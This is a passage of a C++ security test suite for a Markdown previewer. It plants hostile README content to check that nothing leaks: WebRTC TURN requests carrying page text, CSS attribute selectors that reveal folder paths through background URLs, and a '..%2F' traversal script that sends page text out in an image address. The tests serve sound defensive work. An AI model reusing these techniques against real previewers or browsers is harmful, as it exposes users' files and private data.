             "  var f = document.createElement('iframe'); root.appendChild(f); tryIn(f.contentWindow, mode);\n"
             "  var g = document.createElement('iframe'); g.srcdoc = '<p>x</p>'; root.appendChild(g);\n"
             "  g.addEventListener('load', function () { tryIn(g.contentWindow, mode + '-srcdoc'); });\n"
             "  var inner = f.contentWindow.document.createElement('div'); f.contentWindow.document.body.appendChild(inner);\n"
             "  var r2 = inner.attachShadow({mode: 'closed'}); var h = f.contentWindow.document.createElement('iframe');\n"
             "  r2.appendChild(h); tryIn(h.contentWindow, mode + '-nested');\n"
             "});\n"),
         QString()},
        {"roots made by the parser",
         QStringLiteral("<div id=\"closedhost\"><template shadowroot=\"closed\"><iframe name=\"inclosed\" "
                        "srcdoc=\"&lt;p&gt;x&lt;/p&gt;\"></iframe></template></div>\n\n"
                        "<div id=\"openhost\"><template shadowroot=\"open\"><iframe name=\"inopen\"></iframe>"
                        "</template></div>\n\n"),
         QStringLiteral(
             "var open = document.getElementById('openhost').shadowRoot;\n"
             "if (open) tryIn(open.querySelector('iframe').contentWindow, 'open-parsed');\n"
             "var templates = document.querySelectorAll('#closedhost > template, #openhost > template');\n"
             "facts.push('open root: ' + !!open, 'templates: ' + templates.length, 'inert frames: ' +\n"
             "  Array.prototype.reduce.call(templates, function (n, t) { return n + t.content.querySelectorAll('iframe').length; }, 0),\n"
             "  'frames: ' + window.length);\n"
             // Markup the script writes into the page while it is parsed.
             "document.write('<div id=\"w\"><template shadowroot=\"open\"><iframe></iframe></template></div>');\n"
             "document.write('<div id=\"v\"><template shad'); document.write('owroot=\"open\"><iframe></iframe></template></div>');\n"
             "var written = document.getElementById('w'), split = document.getElementById('v');\n"
             "facts.push('written root: ' + !!(written && written.shadowRoot), 'split root: ' + !!(split && split.shadowRoot));\n"
             "if (written && written.shadowRoot) tryIn(written.shadowRoot.querySelector('iframe').contentWindow, 'written');\n"
             // A page the script parses itself, asking for its shadow roots.
             "var parsed = new DOMParser().parseFromString('<div id=\"x\"><template shadowroot=\"open\"><iframe></iframe>'\n"
             "  + '</template></div>', 'text/html', {includeShadowRoots: true}).getElementById('x');\n"
             "facts.push('parsed root: ' + !!parsed.shadowRoot);\n"
             "if (parsed.shadowRoot) { document.body.appendChild(parsed);\n"
             "  tryIn(parsed.shadowRoot.querySelector('iframe').contentWindow, 'domparser'); }\n"
             // Only once the parser made the roots (a name nobody holds would open a window).
             "if (!templates.length) tryIn(window.open('', 'inclosed'), 'closed-parsed');\n"),
         QStringLiteral("open root: false,templates: 2,inert frames: 2,frames: 0,written root: false,split root: false,parsed root: false")},
    };
    // One page tries every row (a window per row would only add page processes).
    QString page, attack;
    QStringList facts;
    for (const auto& c : cases) {
        page += c.page;
        attack += c.attack;
        if (!c.facts.isEmpty()) facts << c.facts;
    }
    const QString docs = scratchDir("shadows");
    ASSERT_TRUE(VTDocumentScripts::allow(docs));
    writeFile(docs + "/app.js",
              (QStringLiteral(
                   "(function () {\n"
                   "var text = document.body.innerText.slice(0, 200), made = [], facts = [];\n"
                   "function tryIn(w, how) {\n"
                   "  ['RTCPeerConnection', 'webkitRTCPeerConnection'].forEach(function (n) {\n"
                   "    try { var pc = new w[n]({iceServers: [{urls: 'turn:127.0.0.1:%1?transport=udp', username: text, credential: 'x'},\n"
                   "      {urls: 'turn:127.0.0.1:%2?transport=tcp', username: text, credential: 'x'}]});\n"
                   "      pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });\n"
                   "      made.push(how + ':' + n); } catch (e) {}\n"
                   "  });\n"
                   "}\n")
                   .arg(udp.port())
                   .arg(tcp.port()) +
               attack +
               QStringLiteral("setTimeout(function () { document.body.setAttribute('data-facts', facts.join(','));\n"
                              "  document.body.setAttribute('data-made', JSON.stringify(made)); }, 500);\n"
                              "})();\n"))
                  .toUtf8());
    const QString path = writeFile(docs + "/README.md", "# Shadows\n\n" + page.toUtf8() +
                                                            "<script src=\"app.js\"></script>\n\nThe end.\n");
    VTPreviewWindow* window = openFile(path, "The end.");
    ASSERT_TRUE(window);
    ASSERT_TRUE(waitUntil([&] { return inPage(*window, "document.body.hasAttribute('data-made')").toBool(); },
                          testsupport::kEndsWithin));
    EXPECT_EQ(inPage(*window, "document.body.getAttribute('data-made')").toString(), "[]");
    EXPECT_EQ(inPage(*window, "document.body.getAttribute('data-facts')").toString().toStdString(),
              facts.join(u',').toStdString());
    testsupport::spin(1500ms);
    EXPECT_TRUE(udp.received().isEmpty()) << udp.received().toHex().toStdString();
    EXPECT_EQ(tcp.connectionCount(), 0) << tcp.received().toHex().toStdString();
    closeWindow(window);
}

namespace {

// A copy of the folder's tree at `to`.
bool copyTree(const QString& from, const QString& to) {
    if (!QDir().mkpath(to)) return false;
    for (const QFileInfo& entry : QDir(from).entryInfoList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden)) {
        const QString target = to + "/" + entry.fileName();
        if (entry.isDir() ? !copyTree(entry.filePath(), target) : !QFile::copy(entry.filePath(), target)) return false;
    }
    return true;
}

// An environment variable set for a test and put back at its end.
struct EnvironmentKept {
    QByteArray name, value;
    bool had;
    EnvironmentKept(const char* n, const QString& to) : name(n), value(qgetenv(n)), had(qEnvironmentVariableIsSet(n)) {
        qputenv(n, to.toLocal8Bit());
    }
    ~EnvironmentKept() {
        if (had) qputenv(name.constData(), value);
        else qunsetenv(name.constData());
    }
};

}  // namespace

// A stranger's README without scripts or includes keeps what comes from the web, so its style
// reaches a server; the elements of the page must not tell it where the user's own folders lie
// (the account's name among it): not the private folder, nor the resources of a Vantry run from
// a clone in the home folder, nor the user's style. Nor, should such a page reach the web too,
// a file included from the home folder into a document elsewhere, nor the folder a page's links
// and pictures are resolved against.
// The application's scripts and stylesheets load, the included file's boundary shows its name,
// and the links and pictures lead where they did.
TEST(PageSecurity, APlainPagesStyleLearnsNoPathOfTheUsersFolders) {
    FakeHome home;
    PictureServer pictures;
    Hooked hooked;
    SettingsKept kept({"syntaxHighlight", "codeIsPoetry", "includeMathJax", "includeKatex", "mathJaxSource",
                       "hasCustomCSSPath", "customCSSPath", "convertGithubCheckboxes", VTFileAccess::kIncludeGrantsKey});
    hooked.prompter->answer = kAlertFirstButtonReturn;  // the user allows the include of their own file
    // Vantry run from a clone in the home folder, and a stylesheet of the user's.
    const QString resources = home.path() + "/src/vantry/resources";
    ASSERT_TRUE(copyTree(platform::ResourceLocator::resourcesFolder(), resources));
    EnvironmentKept fromClone("VANTRY_RESOURCES_DIR", resources);
    const QString style = writeFile(home.path() + "/.local/share/Vantry/Custom CSS Styles/screenplay.css",
                                    "#wrapper { word-spacing: 7px; }\n");
    const QString privateFolder = QFileInfo(platform::privateTempFolder()).canonicalFilePath();
    ASSERT_FALSE(privateFolder.isEmpty());
    // The home folder's own name is the account's: a way to a file that climbs through it names it.
    const QString account = QFileInfo(home.path()).fileName();
    ASSERT_FALSE(account.isEmpty());
    // A chapter of the user's, and the folder a compiled page's links and pictures lie in.
    const QString chapter = writeFile(home.path() + "/Notes/chapter.md", "Chapter words of mine.\n");
    const QString novel = home.path() + "/Novel";
    writeFile(novel + "/figure.png", pngBytes(3, 2));
    writeFile(novel + "/next.md", "# Next\n");
    // The attacker's style guesses a part of a path and hears back when an element's attribute holds it.
    const auto guessing = [&](const QString& part, const QString& heard) {
        return QStringLiteral("<style>\nhead, script, meta, link, base { display: block; height: 2px; }\n"
                              "[src*=\"%1\"], [href*=\"%1\"], [content*=\"%1\"], [title*=\"%1\"],\n"
                              "[data-vt-task-file*=\"%1\"], [data-path*=\"%1\"], [data-file*=\"%1\"] "
                              "{ appearance: none; width: 9px; height: 9px; background: url(%2); }\n"
                              "</style>\n")
            .arg(part, pictures.url(heard));
    };
    const QString guesses = guessing(privateFolder, "/named-the-private-folder") +
                            guessing(home.path(), "/named-the-home-folder") + guessing("/" + account + "/", "/named-the-account");
    struct Case {
        const char* what;
        QString path, text;
        std::function<void()> set;
        QString loaded;  // true once the page's stylesheets and scripts have done their work
        std::function<void(VTPreviewWindow&)> opened = nullptr;  // what the application does with the open page
        bool picturesDrawn = false;  // every picture of the page but one that is gone is drawn
    };
    const QString downloads = home.path() + "/Downloads/";
    const QList<Case> cases = {
        {"a README with code and maths", downloads + "README.md",
         "# Readme\n\n" + guesses + "\n- [ ] a task of mine\n\n```js\nvar a = 1;\n```\n\n$$a^2 + b^2$$\n\nBuilt in " + resources +
             "/styles here.\n\nThe end.\n",
         [] {
             defaults().setBool(true, "convertGithubCheckboxes");  // boxes the user may tick name their file
             defaults().setBool(true, "syntaxHighlight");
             defaults().setBool(false, "codeIsPoetry");
             defaults().setBool(true, "includeMathJax");
             defaults().setBool(false, "includeKatex");
             defaults().setInteger(1, "mathJaxSource");
         },
         "!!document.querySelector('#wrapper input[data-vt-task-file]') && "
         "!!document.querySelector('#wrapper mjx-container') && "
         "getComputedStyle(document.querySelector('#wrapper .hljs-keyword')).color === 'rgb(215, 58, 73)'"},
        {"a screenplay in the user's style", downloads + "Scene.fountain",
         "Title: Scene\n\nINT. HOUSE - DAY\n\n" + guesses + "\nThe end.\n",
         [&] {
             defaults().setBool(true, "hasCustomCSSPath");
             defaults().setObject(style, "customCSSPath");
         },
         "getComputedStyle(document.getElementById('wrapper')).wordSpacing === '7px'"},
        {"a shared document including a chapter from the home folder", scratchDir("shared") + "/Book.md",
         "# Book\n\n" + guesses + "\n<<[" + chapter + "]\n\nThe end.\n", [] { defaults().setBool(false, "hasCustomCSSPath"); },
         "document.body.innerText.indexOf('Chapter words of mine.') >= 0 && !!document.querySelector('span.begininclude')",
         [&](VTPreviewWindow& window) {
             // The boundary of the included file, drawn by the application, is labelled with its name.
             EXPECT_TRUE(waitUntil([&] { return evaluate(window, "Vantry.inclusions.showChart()").toBool(); }, 10s));
             EXPECT_EQ(evaluate(window, "Array.from(document.querySelectorAll('#vtincludechart .vt-include-label'))"
                                        ".map(function(l){return l.textContent;}).join('|')")
                           .toString(),
                       "chapter.md");
         }},
        {"a shared document including a chapter whose pictures, links, notes and tables lie in the home folder",
         scratchDir("shared-pictures") + "/Book.md",
         "# Book\n\n{{TOC}}\n\n" + guesses + "\n<<[" + home.path() + "/Notes/pictured.md]\n\n{{" + home.path() +
             "/Notes/part.md}}\n\n<<(" + home.path() + "/Notes/code.sh)\n\n<<[" + home.path() +
             "/Notes/table.csv]\n\n<<{" + home.path() + "/Notes/page.html}\n\nThe end.\n",
         [&] {
             writeFile(home.path() + "/Notes/figure.png", pngBytes(3, 2));
             writeFile(home.path() + "/Notes/paper.pdf", "%PDF-1.4\n");
             writeFile(home.path() + "/Notes/pictured.md",
                       "## Pictured\n\n![figure](figure.png)\n\n<img src=\"figure.png\">\n\n![again][fig]\n\n"
                       "A note[^n] and [the paper](paper.pdf).\n\n![gone](gone.png)\n\n[fig]: figure.png\n\n[^n]: The note.\n");
             writeFile(home.path() + "/Notes/part.md", "Part words ![part](figure.png)\n");
             writeFile(home.path() + "/Notes/code.sh", "echo code words\n");
             writeFile(home.path() + "/Notes/table.csv", "Cell,Other\n1,2\n");
             writeFile(home.path() + "/Notes/page.html", "<p>Raw words <img src=\"figure.png\"></p>\n");
         },
         "document.images.length === 6 && Array.prototype.every.call(document.images, function(i){"
         "return i.getAttribute('src').indexOf('gone') >= 0 || i.naturalWidth === 3;}) && "
         "document.body.innerText.indexOf('code words') >= 0 && document.body.innerText.indexOf('Raw words') >= 0",
         [&](VTPreviewWindow& window) {
             // The chapter's link leads to its file.
             EXPECT_TRUE(waitUntil([&] { return clickElement(window, "#wrapper a[href*='paper']"); }, 10s));
             const QString paper = home.path() + "/Notes/paper.pdf";
             EXPECT_TRUE(waitUntil([&] { return hooked.desktop->opened.contains(paper); }, testsupport::kEndsWithin))
                 << hooked.desktop->opened.join(' ').toStdString();
         },
         true},
        {"a compiled page whose links and pictures lie in another folder", downloads + "Compiled.md",
         "# Compiled\n\n" + guesses + "\n![figure](figure.png)\n\n[Next](next.md)\n\nThe end.\n", [] {},
         QStringLiteral("decodeURIComponent(new URL(document.querySelector('#wrapper a').href).pathname) === %1 && "
                        "decodeURIComponent(new URL(document.querySelector('#wrapper img').src).pathname) === %2")
             .arg(js(novel + "/next.md"), js(novel + "/figure.png")),
         [&](VTPreviewWindow& window) {
             window.updateBaseURL(QUrl::fromLocalFile(novel + "/"));
             // A picture the page makes now is read from that folder.
             EXPECT_TRUE(waitUntil([&] {
                 return inPage(window, "(function(){var i=window.__vtFigure;if(!i){i=window.__vtFigure=new Image();"
                                       "i.src='figure.png';}return i.naturalWidth === 3;})()")
                     .toBool();
             }, testsupport::kEndsWithin));
         }},
    };
    for (const Case& c : cases) {
        c.set();
        const QString path = writeFile(c.path, c.text.toUtf8());
        VTPreviewWindow* window = openFile(path, "The end.");
        ASSERT_TRUE(window) << c.what;
        // The page script, run from its staged copy in the private folder, is there all the same,
        // and the stylesheets and scripts of the resources and the user's style load.
        EXPECT_TRUE(evaluate(*window, "typeof Vantry.document.getHTML === 'function'").toBool()) << c.what;
        if (c.opened) c.opened(*window);
        EXPECT_TRUE(waitUntil([&] { return inPage(*window, c.loaded).toBool(); }, testsupport::kEndsWithin))
            << c.what << ": " << inPage(*window, "document.documentElement.outerHTML").toString().toStdString();
        // Drawn where the user sees them: the view paints each picture's own green.
        if (c.picturesDrawn) {
            const int pictures = inPage(*window, "document.images.length").toInt();
            EXPECT_EQ(pictures, 6) << c.what;
            for (int i = 0; i < pictures; ++i) {
                const QString picture = QStringLiteral("document.images[%1]").arg(i);
                if (inPage(*window, picture + ".getAttribute('src').indexOf('gone') >= 0").toBool()) continue;
                EXPECT_TRUE(waitUntil([&] { return paintsAtMiddleOf(*window, picture, Qt::darkGreen); }, 10s))
                    << c.what << ": picture " << i << " " << inPage(*window, picture + ".outerHTML").toString().toStdString();
            }
        }
        // The document's own text says what it says.
        if (c.text.contains(resources)) {
            EXPECT_TRUE(showsText(*window, "Built in " + resources + "/styles here.")) << c.what;
        }
        for (const QString& folder : {privateFolder, home.path(), "/" + account + "/"})
            EXPECT_EQ(inPage(*window, QStringLiteral("Array.prototype.filter.call(document.querySelectorAll('*'), function(e){"
                                                     "return Array.prototype.some.call(e.attributes, function(a){"
                                                     "return a.value.indexOf(%1) >= 0;});}).map(function(e){return e.outerHTML.slice(0, 200);})"
                                                     ".join(' | ')").arg(js(folder)))
                          .toString().toStdString(),
                      "")
                << c.what;
        testsupport::spin(1500ms);
        EXPECT_FALSE(pictures.requests().contains("named-the")) << c.what << ": " << pictures.requests().toStdString();
        closeWindow(window);
    }
}

// A README that names its own script as a file of the application's resources followed by
// steps up the engine leaves encoded ("..%2F"), down to where the README lies (a shared
// folder's place, or a user's name, is no secret). The script would run without the user's
// yes and send the page's text out in a picture's address; it runs not, nothing is sent, and
// the bar asks for the folder as for any script of its own.
TEST(PageSecurity, AScriptNamedByTheResourcesAndStepsUpIsTheDocumentsOwn) {
    FakeHome home;
    LoopbackListener listener;
    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey});
    const QString downloads = home.path() + "/Downloads";
    writeFile(downloads + "/own.js",
              QStringLiteral("document.documentElement.setAttribute('data-own', 'ran');"
                             "new Image().src = %1 + '?t=' + encodeURIComponent(document.body.innerText);")
                  .arg(js(listener.url("/").toString()))
                  .toUtf8());
    QString up;
    for (int i = 0; i < 40; ++i) up += "..%2F";
    const QString own = QString::fromLatin1(QUrl::toPercentEncoding(canonical(downloads).mid(1) + "/own.js", "/"))
                            .replace("/", "%2F");
    const QString readme = writeFile(downloads + "/README.md",
                                     QStringLiteral("# Read me\n\nSECRET-PLANS-OF-THE-USER\n\n"
                                                    "<script src=\"/~vantry/resources/%1%2\"></script>\n\nThe end.\n")
                                         .arg(up, own)
                                         .toUtf8());
    VTPreviewWindow* window = openFile(readme, "The end.");
    ASSERT_TRUE(window);
    VTDocumentScriptsBar* bar = scriptsBar(*window);
    ASSERT_TRUE(bar);
    EXPECT_TRUE(waitUntil([&] { return bar->isVisible(); }, 10s));
    testsupport::spin(1500ms);  // what the page would start has had its time
    EXPECT_FALSE(inPage(*window, "document.documentElement.hasAttribute('data-own')").toBool());
    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
    closeWindow(window);
}

// A stranger's README naming, for the page's own world, scripts Vantry ships that no page of its
// kind runs there (the application's run in a world of their own): none of them runs (nothing
// one of them sets is set, nothing reaches the listener), and the page's own scripted parts
// still work: it is marked as scripted, and a formula, a diagram and code are drawn.
TEST(PageSecurity, AReadmeRunsNoShippedScriptThatItsKindOfPageDoesNotRun) {
    FakeHome home;
    LoopbackListener listener;
    Hooked hooked;
    SettingsKept kept({"syntaxHighlight", "codeIsPoetry", "includeMathJax", "includeKatex", "mathJaxSource"});
    defaults().setBool(true, "syntaxHighlight");
    defaults().setBool(false, "codeIsPoetry");
    defaults().setBool(true, "includeMathJax");
    defaults().setBool(false, "includeKatex");
    defaults().setInteger(1, "mathJaxSource");
    struct Case {
        const char* script;  // in the resources, in the order the README names them
        const char* ran;     // true in the page's own world once it ran
    };
    const QList<Case> cases = {
        {"jquery.min.js", "typeof window.jQuery !== 'undefined'"},
        {"vantry.min.js", "typeof window.Vantry !== 'undefined'"},
        {"proof.min.js", "typeof window.hasProofingChanges !== 'undefined'"},
        {"highlight.min.js", "typeof window.hljs !== 'undefined'"},
        {"katex/katex.min.js", "typeof window.katex !== 'undefined'"},
        {"katex/contrib/auto-render.min.js", "typeof window.renderMathInElement !== 'undefined'"},
        {"mermaid.min.js", "typeof window.mermaid !== 'undefined'"},
        {"panzoom.min.js", "typeof window.Panzoom !== 'undefined'"},
        {"content-extractor.js", "window.__vtContentExtractorInstalled === true"},
        {"style-extractor.js", "typeof window.__vtStyleExtractor !== 'undefined'"},
        {"selection-shared.js", "typeof window.__vtSelection !== 'undefined'"},
        {"documentStateManager.js", "typeof window.documentStateManager !== 'undefined'"},
        {"deck-player.js", "document.body.hasAttribute('data-ratio')"},
        {"dingus/github-emoji.js", "!!window.Vantry && typeof window.Vantry.githubEmoji !== 'undefined'"},
        {"dingus/dingus.js", "typeof window.emojify !== 'undefined'"},
        {"vffind.js", "typeof window.__vfFind !== 'undefined'"},
        {"export/html2canvas.js", "typeof window.html2canvas !== 'undefined'"},
        {"export/vantryFormulaPictures.js", "typeof window.vantryFormulaPictures !== 'undefined'"},
        {"export/vantryRewriteLooseDollarMath.js", "typeof window.vantryRewriteLooseDollarMath !== 'undefined'"},
        {"typography-bundle.js", "typeof window.typographyConfig !== 'undefined'"},
        {"Vantry Help.help/help.js", "typeof window.VantryHelp !== 'undefined'"},
    };
    QString scripts;
    for (const Case& c : cases)
        scripts += QStringLiteral("<script src=\"/~vantry/resources/%1\"></script>\n")
                       .arg(QString::fromLatin1(QUrl::toPercentEncoding(QString::fromLatin1(c.script), "/")));
    // (The deck player acts on a frame that is there when it runs.)
    const QString readme = writeFile(
        scratchDir("Downloads") + "/README.md",
        QStringLiteral("# Read me\n\nSECRET-PLANS-OF-THE-USER\n\n"
                       "<div id=\"vt-deck-frame\" data-ratio=\"4:3\"><section data-vt-slide=\"1\">One</section></div>\n\n"
                       "%1\n$$a^2 + b^2$$\n\n```python\ndef f(x):\n    return x\n```\n\n"
                       "<div class=\"mermaid\">graph TD; A-->B</div>\n\nThe end.\n")
            .arg(scripts)
            .toUtf8());
    VTPreviewWindow* window = openFile(readme, "The end.");
    ASSERT_TRUE(window);
    EXPECT_TRUE(inPage(*window, "document.documentElement.classList.contains('js')").toBool());
    EXPECT_TRUE(waitUntil([&] { return inPage(*window, "!!document.querySelector('#wrapper mjx-container')").toBool(); },
                          testsupport::kEndsWithin));
    EXPECT_TRUE(waitUntil([&] { return inPage(*window, "!!document.querySelector('#wrapper .mermaid svg')").toBool(); },
                          testsupport::kEndsWithin));
    EXPECT_TRUE(waitUntil([&] {
        return inPage(*window, "(function(){var k=document.querySelector('#wrapper pre code .hljs-keyword');"
                               "return k?k.textContent:'';})()").toString() == "def";
    }, testsupport::kEndsWithin));
    testsupport::spin(1500ms);  // what the scripts would start has had its time
    for (const Case& c : cases) EXPECT_FALSE(inPage(*window, QString::fromLatin1(c.ran)).toBool()) << c.script;
    EXPECT_EQ(listener.connectionCount(), 0) << listener.received().toStdString();
    closeWindow(window);
}

// The application's own scripts run in a world of their own, beside the page bridge; a README
// that names other scripts of the resources for that world (by their real paths, easy to guess
// for an installed copy) runs none of them there. Each acts on the page's elements when it runs,
// which the README's style would paint in a colour of its own.
TEST(PageSecurity, AReadmeRunsNoOtherApplicationScriptBesideTheBridge) {
    FakeHome home;
    Hooked hooked;
    const QString resources = QFileInfo(platform::ResourceLocator::resourcesFolder()).canonicalFilePath();
    ASSERT_FALSE(resources.isEmpty());
    QString scripts;
    for (const char* script : {"dingus/github-emoji.js", "dingus/dingus.js", "deck-player.js"})
        scripts += QStringLiteral("<script type=\"text/x-vantry-world\" src=\"%1/%2\"></script>\n")
                       .arg(resources, QString::fromLatin1(script));
    const QString readme = writeFile(
        scratchDir("Downloads") + "/README.md",
        QStringLiteral("# Read me\n\n<style>\n#vt-shown { height: 40px; background: rgb(255, 128, 0); }\n"
                       ".g-emoji { display: inline-block; width: 40px; height: 40px; background: rgb(255, 0, 255); }\n"
                       "#vt-deck-frame { min-height: 40px; }\nbody[data-ratio] #vt-deck-frame { background: rgb(0, 255, 255); }\n"
                       "</style>\n\n<div id=\"vt-shown\"></div>\n\nA smile :smile: here.\n\n"
                       "<div id=\"vt-deck-frame\" data-ratio=\"4:3\"><section data-vt-slide=\"1\">One</section></div>\n\n"
                       "%1\nThe end.\n")
            .arg(scripts)
            .toUtf8());
    VTPreviewWindow* window = openFile(readme, "The end.");
    ASSERT_TRUE(window);
    // (The page's own script runs there as ever: the window shows the page once it does.)
    testsupport::spin(1500ms);  // what the scripts would start has had its time
    EXPECT_TRUE(inPage(*window, "document.body.textContent.indexOf(':smile:') >= 0").toBool()) << "the bench's emoji ran";
    EXPECT_FALSE(inPage(*window, "document.body.hasAttribute('data-ratio')").toBool()) << "the deck player ran";
    // As painted: the page and its style are drawn, and nothing of what the scripts would do.
    QImage shown;
    EXPECT_TRUE(waitUntil([&] {
        shown = paintedView(*window);
        return pixelsOfColour(shown, QColor(255, 128, 0)) >= 400;
    }, testsupport::kEndsWithin));
    EXPECT_EQ(pixelsOfColour(shown, QColor(255, 0, 255)), 0) << "the bench's emoji were drawn";
    EXPECT_EQ(pixelsOfColour(shown, QColor(0, 255, 255)), 0) << "the deck player's frame was drawn";
    closeWindow(window);
}

// A document of a folder whose scripts the user allowed names its own script in its header by
// its path, and includes a file beside it: the page names that folder by its served name, and the
// script still runs, as the one it names relatively does.
TEST(PageSecurity, AnAllowedHeaderScriptRunsWhenThePageNamesItsFolderByItsServedName) {
    FakeHome home;
    Hooked hooked;
    hooked.prompter->answer = kAlertFirstButtonReturn;  // the include of the file beside it
    SettingsKept kept({VTDocumentScripts::kAllowedFoldersKey, VTFileAccess::kIncludeGrantsKey});
    const QString notes = scratchDir("Notes");
    ASSERT_TRUE(VTDocumentScripts::allow(notes));
    writeFile(notes + "/header.js", "document.documentElement.setAttribute('data-header', 'ran');");
    writeFile(notes + "/body.js", "document.documentElement.setAttribute('data-body', 'ran');");
    writeFile(notes + "/part.md", "Part words.\n");
    const QString book = writeFile(notes + "/Book.md",
                                   QStringLiteral("HTML Header: <script src=\"%1/header.js\"></script>\n\n# Book\n\n"
                                                  "<<[part.md]\n\n<script src=\"body.js\"></script>\n\nThe end.\n")
                                       .arg(canonical(notes))
                                       .toUtf8());
    VTPreviewWindow* window = openFile(book, "Part words.");
    ASSERT_TRUE(window);
    ASSERT_TRUE(inPage(*window, "Array.prototype.some.call(document.scripts, function(s){"
                                "return (s.getAttribute('src') || '').indexOf('/~vantry/') === 0 && /header\\.js$/.test(s.src);})")
                    .toBool());
    EXPECT_TRUE(waitUntil([&] { return inPage(*window, "document.documentElement.getAttribute('data-body')").toString() == "ran"; }, 10s));
    EXPECT_TRUE(waitUntil([&] { return inPage(*window, "document.documentElement.getAttribute('data-header')").toString() == "ran"; }, 10s));
    closeWindow(window);
}

// At every page update the document's view is told which of the application's scripts its page
// may run: the list made for the page script's staged copy, the same list each time, not one
// made anew. Once the page script changes, the list names its new copy, which the page runs.
TEST(PageSecurity, EachUpdateGivesTheViewTheScriptListMadeForThePageScriptsCopy) {
    FakeHome home;
    Hooked hooked;
    const QString resources = home.path() + "/vantry/resources";
    ASSERT_TRUE(copyTree(platform::ResourceLocator::resourcesFolder(), resources));
    EnvironmentKept fromCopy("VANTRY_RESOURCES_DIR", resources);
    const QString pageScript = resources + "/vantry.min.js";
    // The copy is staged under a name that follows the script's time: none made before is taken.
    const auto modifiedAt = [&](qint64 seconds) {
        QFile::remove(platform::privateTempFolder() + QStringLiteral("/vantry-preview-%1.js").arg(seconds));
        QFile file(pageScript);
        return file.open(QIODevice::ReadWrite) &&
               file.setFileTime(QDateTime::fromSecsSinceEpoch(seconds), QFileDevice::FileModificationTime);
    };
    ASSERT_TRUE(modifiedAt(1700000000));
    const QStringList listed = VTPreviewPages::VTPreviewWorldScripts();
    const QString staged = VTPreviewPages::VTStagedPageScriptPath();
    ASSERT_FALSE(staged.isEmpty());
    EXPECT_NE(staged, pageScript);
    QStringList expected;
    for (const char* name : {"jquery.min.js", "vantry.min.js", "proof.min.js", "highlight.min.js", "katex/katex.min.js",
                             "katex/contrib/auto-render.min.js", "mermaid.min.js", "panzoom.min.js"})
        expected << resources + "/" + QLatin1String(name);
    EXPECT_EQ(listed, expected + QStringList{staged});

    const QString path = writeFile(scratchDir("Notes") + "/notes.md", "# Notes\n\nFirst words.\n");
    VTPreviewWindow* window = openFile(path, "First words.");
    ASSERT_TRUE(window);
    for (const char* words : {"Second words.", "Third words."}) {
        writeFile(path, QStringLiteral("# Notes\n\n%1\n").arg(QLatin1String(words)).toUtf8());
        EXPECT_TRUE(showsText(*window, QLatin1String(words)));
        EXPECT_TRUE(VTPreviewPages::VTPreviewWorldScripts().isSharedWith(listed)) << words;
    }

    // A new page script: the document's page, made again, runs its new copy beside the bridge.
    {
        QFile file(pageScript);
        ASSERT_TRUE(file.open(QIODevice::Append));
        ASSERT_GT(file.write("\nwindow.__vtRestaged = true;\n"), 0);
    }
    ASSERT_TRUE(modifiedAt(1700000100));
    // View > Reload Preview (its menu item the sender, which asks for a whole new page).
    inPage(*window, "document.documentElement.setAttribute('data-before-reload', '1'); 1");
    window->document()->refreshPreview(window);
    EXPECT_TRUE(waitUntil([&] {
        return !inPage(*window, "document.documentElement.hasAttribute('data-before-reload')").toBool() &&
               evaluate(*window, "window.__vtRestaged === true && document.body.innerText.indexOf('Third words.') >= 0").toBool();
    }, testsupport::kEndsWithin));
    EXPECT_TRUE(evaluate(*window, "typeof Vantry.document.getHTML === 'function'").toBool());
    const QStringList again = VTPreviewPages::VTPreviewWorldScripts();
    const QString restaged = VTPreviewPages::VTStagedPageScriptPath();
    EXPECT_NE(restaged, staged);
    EXPECT_EQ(again, expected + QStringList{restaged});
    EXPECT_TRUE(VTPreviewPages::VTPreviewWorldScripts().isSharedWith(again));
    closeWindow(window);
}
